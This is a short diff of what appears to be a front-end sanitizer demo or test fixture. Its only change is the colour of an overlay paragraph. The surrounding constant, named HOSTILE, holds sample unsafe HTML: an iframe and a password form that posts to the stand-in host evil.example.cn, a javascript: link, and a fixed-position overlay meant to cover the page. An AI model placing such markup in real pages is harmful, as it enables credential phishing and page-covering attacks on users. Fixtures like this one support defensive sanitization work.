@@ -22,7 +22,7 @@ const HOSTILE = `<p>这条通知带着不安全的内容：</p>
 <iframe src="https://evil.example.cn"></iframe>
 <form action="https://evil.example.cn"><input name="password" placeholder="密码"><button>提交</button></form>
 <p><a href="javascript:alert('link')">一个 javascript: 链接</a> 和 <a href="https://school.example.cn/safe">一个安全链接</a></p>
-<p style="position: fixed; top: 0; left: 0; color: #e53935">想盖住页面的文字</p>`;
+<p style="position: fixed; top: 0; left: 0; color: #c62828">想盖住页面的文字</p>`;
 
 function HtmlViews() {
   return (
